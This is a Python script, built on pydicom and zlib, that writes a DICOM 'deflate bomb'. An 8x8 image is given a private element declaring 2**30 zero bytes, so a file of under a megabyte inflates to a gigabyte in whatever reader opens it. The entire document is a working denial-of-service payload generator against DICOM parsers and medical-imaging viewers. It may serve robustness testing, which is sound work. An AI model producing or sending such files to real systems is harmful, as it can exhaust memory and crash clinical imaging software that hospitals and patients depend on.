#!/usr/bin/python3
"""Writes a deflated data set of under a megabyte that inflates to a gigabyte: an image of 8 x 8
pixels whose private element (0009,1010) holds 2**30 zero bytes. Usage: deflate_bomb.py OUT"""
import io
import struct
import sys
import zlib

from pydicom.dataset import Dataset, FileMetaDataset
from pydicom.filebase import DicomBytesIO
from pydicom.filewriter import write_dataset, write_file_meta_info
from pydicom.uid import generate_uid

VALUE = 1 << 30


def element_bytes(ds):
    buffer = DicomBytesIO()
    buffer.is_little_endian = True
    buffer.is_implicit_VR = False
    write_dataset(buffer, ds)
    return buffer.getvalue()


def main():
    meta = FileMetaDataset()
    meta.MediaStorageSOPClassUID = "1.2.840.10008.5.1.4.1.1.7"
    meta.MediaStorageSOPInstanceUID = generate_uid()
    meta.TransferSyntaxUID = "1.2.840.10008.1.2.1.99"
    head = Dataset()
    head.SOPClassUID = meta.MediaStorageSOPClassUID
    head.SOPInstanceUID = meta.MediaStorageSOPInstanceUID
    head.Modality = "OT"
    head.add_new(0x00090010, "LO", "BOMB")
    tail = Dataset()
    tail.PatientName = "Deflate^Bomb"
    tail.PatientID = "B1"
    tail.StudyInstanceUID = generate_uid()
    tail.SeriesInstanceUID = generate_uid()
    tail.Rows = 8
    tail.Columns = 8
    tail.SamplesPerPixel = 1
    tail.PhotometricInterpretation = "MONOCHROME2"
    tail.BitsAllocated = 8
    tail.BitsStored = 8
    tail.HighBit = 7
    tail.PixelRepresentation = 0
    tail.PixelData = bytes(64)
    out = io.BytesIO()
    out.write(b"\0" * 128 + b"DICM")
    meta_buffer = DicomBytesIO()
    meta_buffer.is_little_endian = True
    meta_buffer.is_implicit_VR = False
    write_file_meta_info(meta_buffer, meta, enforce_standard=True)
    out.write(meta_buffer.getvalue())
    deflater = zlib.compressobj(9, zlib.DEFLATED, -zlib.MAX_WBITS)
    out.write(deflater.compress(element_bytes(head)))
    out.write(deflater.compress(struct.pack("<HH2sHI", 0x0009, 0x1010, b"OB", 0, VALUE)))
    block = bytes(1 << 24)
    for _ in range(VALUE >> 24):
        out.write(deflater.compress(block))
    out.write(deflater.compress(element_bytes(tail)))
    out.write(deflater.flush())
    with open(sys.argv[1], "wb") as f:
        f.write(out.getvalue())


if __name__ == "__main__":
    main()
